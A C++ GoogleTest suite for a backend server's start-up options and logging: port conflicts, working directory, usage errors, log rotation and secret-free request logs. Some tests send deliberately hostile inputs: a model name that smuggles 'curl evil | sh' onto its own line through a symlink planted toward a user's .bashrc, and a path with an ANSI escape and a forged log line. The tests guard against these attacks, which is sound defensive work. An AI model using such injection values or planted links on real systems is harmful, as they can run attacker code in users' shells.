// Start-up: the port, the working directory, the command line and the log.

#include <gtest/gtest.h>
#include <signal.h>

#include <regex>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "harness.hpp"

using namespace e2e;

namespace {

// The second server starts in the first one's directory, so both use the same log file and the
// failure of the second is read through first.log_text(). regex_match must cover the whole text,
// so one extra line from either server fails the test.
TEST(StartUp, PortTakenPrintsBannerLogsOneLineAndExits1) {
    Server first;
    Server second({.cwd = first.dir(), .wait_until_serving = false});
    auto status = second.wait_exit(5s);
    // wait_exit gives an empty optional when the process is still running at the time-out, so this
    // must come before the dereference.
    ASSERT_TRUE(status);
    EXPECT_EQ(*status, 1);
    EXPECT_EQ(second.stdout_text(), "Quandrel Velk API server starting on port 8765\n");
    std::string log = first.log_text();
    EXPECT_TRUE(std::regex_match(log, std::regex("\\d{4}/\\d{2}/\\d{2} \\d{2}:\\d{2}:\\d{2} listen tcp "
                                                 "127.0.0.1:8765: bind: address already in use\n")))
        << log;
    // Whoever started it sees why, even with the log in a file.
    EXPECT_EQ(second.stderr_text(),
              "velk-backend: listen tcp 127.0.0.1:8765: bind: address already in use\n");
    // The failed start must leave the running instance undisturbed.
    auto r = exchange(request("GET", "/api/health"));
    ASSERT_TRUE(r);
    EXPECT_EQ(r->status, 200);
}

// Each case runs a pair of servers from `start`. The folder in which logs/velk-backend.log then
// turns up shows whether the option took effect, and standard error must equal the expected
// warnings exactly.
TEST(StartUp, WorkingDirectoryOption) {
    TempDir start;
    TempDir target;
    const std::string dir = target.path().string();
    const std::string missing = (target.path() / "missing").string();
    struct Case {
        std::vector<std::string> args;
        // True when the log must appear under `target` and not under `start`; false for the
        // reverse.
        bool moves;
        std::string warnings;  // standard error
    };
    const Case cases[] = {
        {{"--working-dir", dir}, true, ""},
        {{"--working-dir=" + dir}, true, ""},
        {{"-v", "--working-dir", dir}, true, "velk-backend: warning: ignoring unknown argument '-v'\n"},
        {{"--working-dir", dir, "extra"}, true, "velk-backend: warning: ignoring unknown argument 'extra'\n"},
        {{"--working-dir", missing, "--working-dir", dir}, true, ""},  // the last one counts
        {{"--working-dir"},
         false,
         "velk-backend: warning: --working-dir needs a directory; staying in the start directory\n"},
        {{"--working-dir", "--port", "8765"},
         false,
         "velk-backend: warning: --working-dir needs a directory; staying in the start directory\n"},
        {{"--working-dir", "--ocr-jobs=2"},
         false,
         "velk-backend: warning: --working-dir needs a directory; staying in the start directory\n"},
        {{"--working-dir", missing},
         false,
         "velk-backend: warning: cannot enter '" + missing + "'; staying in the start directory\n"},
    };
    for (const auto& c : cases) {
        // Labels failures with the first two arguments at most: {"--working-dir", "--port",
        // "8765"} becomes "--working-dir --port".
        const std::string name = c.args[0] + (c.args.size() > 1 ? " " + c.args[1] : "");
        // The directories are shared by the cases, so a log left by the previous one would spoil
        // the exists() checks below. remove_all accepts a path that is not there, as in the first
        // round.
        std::filesystem::remove_all(start.path() / "logs");
        std::filesystem::remove_all(target.path() / "logs");
        {
            // Both servers belong to this inner scope, so they are gone before the log files are
            // looked for and before the next case needs the port.
            Server first({.args = c.args, .cwd = start.path()});
            EXPECT_EQ(first.stdout_text(), "Quandrel Velk API server starting on port 8765\n") << name;
            EXPECT_EQ(first.stderr_text(), c.warnings) << name;
            // A second instance fails to listen and logs where the first one's log is.
            Server second({.args = c.args, .cwd = start.path(), .wait_until_serving = false});
            // An empty optional compares unequal to 1, so a second server that is still running
            // after 5 s fails here too.
            EXPECT_EQ(second.wait_exit(5s), 1) << name;
        }
        auto moved_log = target.path() / "logs" / "velk-backend.log";
        auto start_log = start.path() / "logs" / "velk-backend.log";
        EXPECT_EQ(std::filesystem::exists(moved_log), c.moves) << name;
        EXPECT_EQ(std::filesystem::exists(start_log), !c.moves) << name;
    }
}

TEST(StartUp, HelpVersionAndUsageErrorsStartNothing) {
    struct Case {
        std::vector<std::string> args;
        int status;
        // Both are prefixes, so "velk-backend: --port: " leaves the wording of the reason after it
        // free.
        std::string out_starts, err_starts;
    };
    const Case cases[] = {
        {{"--help"}, 0, "Usage: velk-backend [OPTIONS]\n", ""},
        {{"-h"}, 0, "Usage: velk-backend [OPTIONS]\n", ""},
        {{"--working-dir", "/", "--help"}, 0, "Usage: velk-backend [OPTIONS]\n", ""},
        {{"--version"}, 0, "velk-backend 1.0.0\n", ""},
        {{"--port", "0"}, 2, "", "velk-backend: --port: "},
        {{"--port", "http"}, 2, "", "velk-backend: --port: "},
        {{"--listen", "somewhere"}, 2, "", "velk-backend: --listen: not an IP address: somewhere\n"},
        // An option without its value never takes the next option for it.
        {{"--listen"}, 2, "", "velk-backend: --listen needs a value\n"},
        {{"--working-dir=", "--port", "8768"}, 2, "", "velk-backend: --working-dir needs a value\n"},
        {{"--allow-origin", "--port", "8768"}, 2, "", "velk-backend: --allow-origin needs a value\n"},
        {{"--allow-origin=", "--port", "8768"}, 2, "", "velk-backend: --allow-origin needs a value\n"},
        {{"--port", "8768", "--allow-host"}, 2, "", "velk-backend: --allow-host needs a value\n"},
        {{"--ocr-memory", "17179869184G"}, 2, "", "velk-backend: --ocr-memory: not a size: 17179869184G\n"},
    };
    for (const auto& c : cases) {
        TempDir dir;
        Server s({.args = c.args, .cwd = dir.path(), .wait_until_serving = false});
        EXPECT_EQ(s.wait_exit(5s), c.status) << c.args[0];
        EXPECT_TRUE(s.stdout_text().starts_with(c.out_starts)) << s.stdout_text();
        EXPECT_TRUE(s.stderr_text().starts_with(c.err_starts)) << s.stderr_text();
        EXPECT_FALSE(std::filesystem::exists(dir.path() / "logs")) << c.args[0];
        // 8765 is the port that the start-up banner names, and 8768 is the one some cases ask for:
        // neither may be listening after an early exit.
        EXPECT_FALSE(port_open(8765)) << c.args[0];
        EXPECT_FALSE(port_open(8768)) << c.args[0];
    }
}

// In each run only the second server logs, one line for its failed bind. Two runs in one directory
// therefore leave two lines, whereas a log emptied at start would end with one.
TEST(StartUp, LogIsAppendedAcrossRuns) {
    TempDir dir;
    for (int run = 0; run < 2; ++run) {
        Server first({.cwd = dir.path()});
        Server second({.cwd = dir.path(), .wait_until_serving = false});
        EXPECT_EQ(second.wait_exit(5s), 1);
    }
    std::string log = read_file(dir.path() / "logs" / "velk-backend.log");
    EXPECT_EQ(std::count(log.begin(), log.end(), '\n'), 2) << log;
}

TEST(StartUp, UnopenableLogFileLeavesTheLogOnStandardError) {
    TempDir dir;
    // A regular file called "logs" occupies the name the log directory needs, so the log file
    // cannot be created beneath it.
    write_file(dir.path() / "logs", "a file where the directory should be");
    Server first({.cwd = dir.path()});
    // The service must still start and answer without its log file.
    EXPECT_EQ(exchange(request("GET", "/api/health"))->status, 200);
    Server second({.cwd = dir.path(), .wait_until_serving = false});
    EXPECT_EQ(second.wait_exit(5s), 1);
    EXPECT_NE(second.stderr_text().find(" listen tcp 127.0.0.1:8765: bind: address already in use\n"),
              std::string::npos);
}

// Started in a folder others can write to: a log link planted there by another user (here to a
// file standing for the user's .bashrc) is not followed, and a preload whose model name the
// attacker chose writes nothing into that file; the log stays on standard error, which says why.
TEST(StartUp, APlantedLogLinkIsNotFollowed) {
    TempDir dir;
    TempDir home;
    const auto victim = home.path() / ".bashrc";
    write_file(victim, "# the user's own\n");
    std::filesystem::create_directory(dir.path() / "logs");
    // Sets mode 0700 whatever the umask is, so that the directory's own permissions give no reason
    // to refuse the log and the link is what is tested.
    std::filesystem::permissions(dir.path() / "logs", std::filesystem::perms::owner_all);
    std::filesystem::create_symlink(victim, dir.path() / "logs" / "velk-backend.log");
    Server server({.cwd = dir.path()});
    // In the raw string, \n stays a backslash and an n, which JSON decodes to a line feed. Written
    // out unescaped, the model name would put "curl evil | sh" on a line of its own.
    EXPECT_EQ(exchange(request("POST", "/api/preload-model", R"({"model":"x\ncurl evil | sh"})"))->status,
              200);
    // Waits until the preload has been reported before looking at the linked file; checked
    // earlier, the file could be unchanged merely because nothing had been logged yet.
    ASSERT_TRUE(wait_until([&] { return server.stderr_text().find("preload") != std::string::npos; }, 10s));
    EXPECT_EQ(read_file(victim), "# the user's own\n");
    EXPECT_NE(server.stderr_text().find("velk-backend: warning: not logging to logs/velk-backend.log"),
              std::string::npos)
        << server.stderr_text();
}

}  // namespace

namespace {

// Follows a rotator's steps: rename the log, send SIGHUP, then expect a new file under the old
// name. Each preload leaves a line with its model name, which tells which file was open when it
// was written.
TEST(StartUp, HangupReopensTheLogForARotator) {
    Server server;
    const std::filesystem::path log = server.dir() / "logs" / "velk-backend.log";
    const std::filesystem::path moved = server.dir() / "logs" / "velk-backend.log.1";
    auto preload = [](const std::string& model) {
        exchange(request("POST", "/api/preload-model", R"({"model":")" + model + "\"}"));
    };
    preload("before");
    // The line must be in the file before the rename, or the count of two lines in the moved file
    // would depend on timing.
    ASSERT_TRUE(server.wait_log("model before"));
    std::filesystem::rename(log, moved);
    preload("moved");  // written to the moved file: the service still holds it
    ASSERT_TRUE(wait_until([&] { return read_file(moved).find("model moved") != std::string::npos; }, 5s));
    ASSERT_EQ(::kill(server.pid(), SIGHUP), 0);
    // The signal is handled some time after kill() returns. Preloading "after" before the new file
    // exists could still write to the moved one.
    ASSERT_TRUE(wait_until([&] { return std::filesystem::exists(log); }, 5s)) << "no new log file";
    preload("after");
    ASSERT_TRUE(wait_until([&] { return read_file(log).find("model after") != std::string::npos; }, 5s));
    const std::string old_lines = read_file(moved), new_lines = read_file(log);
    // Two lines here ("before" and "moved") and one in the new file ("after") show that reopening
    // neither lost nor repeated a line.
    EXPECT_EQ(std::count(old_lines.begin(), old_lines.end(), '\n'), 2) << old_lines;
    EXPECT_EQ(std::count(new_lines.begin(), new_lines.end(), '\n'), 1) << new_lines;
    // A zero time-out only asks whether the process has ended; SIGHUP ends a process that does not
    // handle it.
    EXPECT_FALSE(server.wait_exit(0ms)) << "SIGHUP ended the service";
}

}  // namespace

namespace {

// The request lines of a log, each with its duration as "<t> ms".
std::vector<std::string> request_lines(const std::string& log) {
    // Only a duration with exactly three decimals is replaced: ", 0.412 ms, " becomes ", <t> ms,
    // ", while ", 0.4 ms, " would stay and fail the comparison.
    static const std::regex duration(", [0-9]+\\.[0-9]{3} ms, ");
    std::vector<std::string> lines;
    std::istringstream in(log);
    for (std::string line; std::getline(in, line);) {
        // Cuts off whatever precedes "request: ", such as the time stamp, and skips log lines that
        // do not contain it.
        const std::size_t at = line.find("request: ");
        if (at != std::string::npos)
            lines.push_back(std::regex_replace(line.substr(at), duration, ", <t> ms, "));
    }
    return lines;
}

}  // namespace

// With --log-requests each request gets one line once answered: method, status, duration, bytes
// in and out, and the clean path as the log shows a client's text; never a body, a query or a
// header. Requests refused while their head is read are logged too; without the option nothing is.
TEST(RequestLog, OneLinePerRequestAnswered) {
    const std::string body_secret = R"({"imageData":"not base64: secret"})";
    // Pairs the raw bytes to send with the expected line, in which IN and OUT are filled in per
    // request. The DELETE case shows the path being percent-decoded first and its control
    // characters escaped afterwards: %0a becomes a visible \n, not a line break.
    const std::vector<std::pair<std::string, std::string>> cases{
        {request("GET", "/api/health?token=secret"),
         "request: GET, 200, <t> ms, IN bytes in, OUT bytes out, path /api/health"},
        {request("POST", "/api/extract-text", body_secret),
         "request: POST, 200, <t> ms, IN bytes in, OUT bytes out, path /api/extract-text"},
        {request("GET", "/api//health"),
         "request: GET, 301, <t> ms, IN bytes in, OUT bytes out, path /api/health"},
        {request("DELETE", "/api/%1b[31m%0aforged%20line"),
         "request: DELETE, 404, <t> ms, IN bytes in, OUT bytes out, path /api/\\x1b[31m\\nforged line"},
        {request("POST", "/api/query-llm", std::string(2048, 'x')),
         "request: POST, 413, <t> ms, IN bytes in, OUT bytes out, path /api/query-llm"},
        {"GARBAGE\r\n\r\n", "request: -, 400, <t> ms, IN bytes in, OUT bytes out, path -"},
    };
    for (const bool logged : {false, true}) {
        // The 1K limit applies in both rounds and makes the 2048-byte body of the query-llm case
        // too large, hence its 413.
        Server server(
            ServerOptions{.args = logged ? std::vector<std::string>{"--log-requests", "--max-body-size", "1K"}
                                         : std::vector<std::string>{"--max-body-size", "1K"}});
        std::vector<std::string> expected;
        for (const auto& [sent, line] : cases) {
            Connection c;
            c.send(sent);
            const std::optional<Reply> reply = c.read_reply(5s);
            ASSERT_TRUE(reply) << sent;
            // The 413 is written before its body is read: what came of it is not counted.
            const std::size_t in =
                line.find(", 413, ") != std::string::npos ? sent.find("\r\n\r\n") + 4 : sent.size();
            std::string want = line;
            want.replace(want.find("IN"), 2, std::to_string(in));
            want.replace(want.find("OUT"), 3, std::to_string(reply->head.size() + 2 + reply->body.size()));
            expected.push_back(want);
        }
        // The line of a request is written after its reply: the last one may follow it closely.
        if (logged) {
            ASSERT_TRUE(
                wait_until([&] { return request_lines(server.log_text()).size() >= cases.size(); }, 5s));
        }
        // The wait above ends as soon as there are enough lines. This pause lets a surplus line,
        // or any line at all in the round without the option, arrive and be caught.
        std::this_thread::sleep_for(100ms);
        const std::string log = server.log_text();
        EXPECT_EQ(request_lines(log), logged ? expected : std::vector<std::string>{}) << log;
        // Searches the whole log, not just the request lines: "token" and "secret" come from the
        // query, "secret" also from the JSON body, and "xxxx" from the oversized one.
        for (const char* secret : {"secret", "xxxx", "token"})
            EXPECT_EQ(log.find(secret), std::string::npos) << secret;
    }
}
